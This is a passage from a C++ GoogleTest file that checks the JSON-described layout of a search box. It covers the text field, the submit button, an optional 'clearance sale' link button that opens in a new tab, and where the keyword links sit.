        EXPECT_EQ(text["padding"].toString(), QStringLiteral("0px 0px 0px 10px"));
        EXPECT_EQ(submit["width"].toDouble(), 70);   // edtanniukuan overall
        EXPECT_EQ(submit["height"].toDouble(), boxHeight);
        QList<QJsonObject> boxes {text, submit};
        EXPECT_EQ(page["controls"].toInt(), 2);   // the extra button takes no typing and sends nothing

        const QJsonValue extra = page["extra"];
        ASSERT_EQ(extra.isObject(), d.extraButton);
        if (d.extraButton) {
            EXPECT_EQ(extra["tag"].toString(), QStringLiteral("A"));
            EXPECT_EQ(extra["href"].toString(), extraAddress);
            EXPECT_EQ(extra["target"].toString(), QStringLiteral("_blank"));
            EXPECT_EQ(extra["caption"].toString(), QStringLiteral("清仓热卖"));
            EXPECT_FALSE(extra["editable"].toBool());
            EXPECT_EQ(extra["controls"].toInt(), 0);
            EXPECT_EQ(extra["width"].toDouble(), 80 + 2 * border);   // edtshoucangkuan inside its border
            EXPECT_EQ(extra["height"].toDouble(), boxHeight);
            boxes << extra.toObject();
        }
        for (const QJsonObject &b : boxes) {
            EXPECT_EQ(b["top"].toDouble(), text["top"].toDouble());
            EXPECT_EQ(b["bottom"].toDouble(), text["bottom"].toDouble());
            EXPECT_TRUE(b["inside"].toBool());
        }

        const QJsonArray links = page["links"].toArray();
        ASSERT_EQ(links.size(), d.place ? words.size() : 0);
        for (qsizetype i = 0; i < links.size(); ++i) {
            EXPECT_EQ(links[i]["keyword"].toString(), words[i]);
            EXPECT_EQ(links[i]["text"].toString(), words[i]);
            EXPECT_TRUE(links[i]["inside"].toBool()) << words[i].toStdString();
            // Above the boxes or below them, as chosen.
            EXPECT_EQ(links[i]["top"].toDouble() < text["top"].toDouble(), QByteArray(d.place) == "rb1");
        }
    }
}

}   // namespace
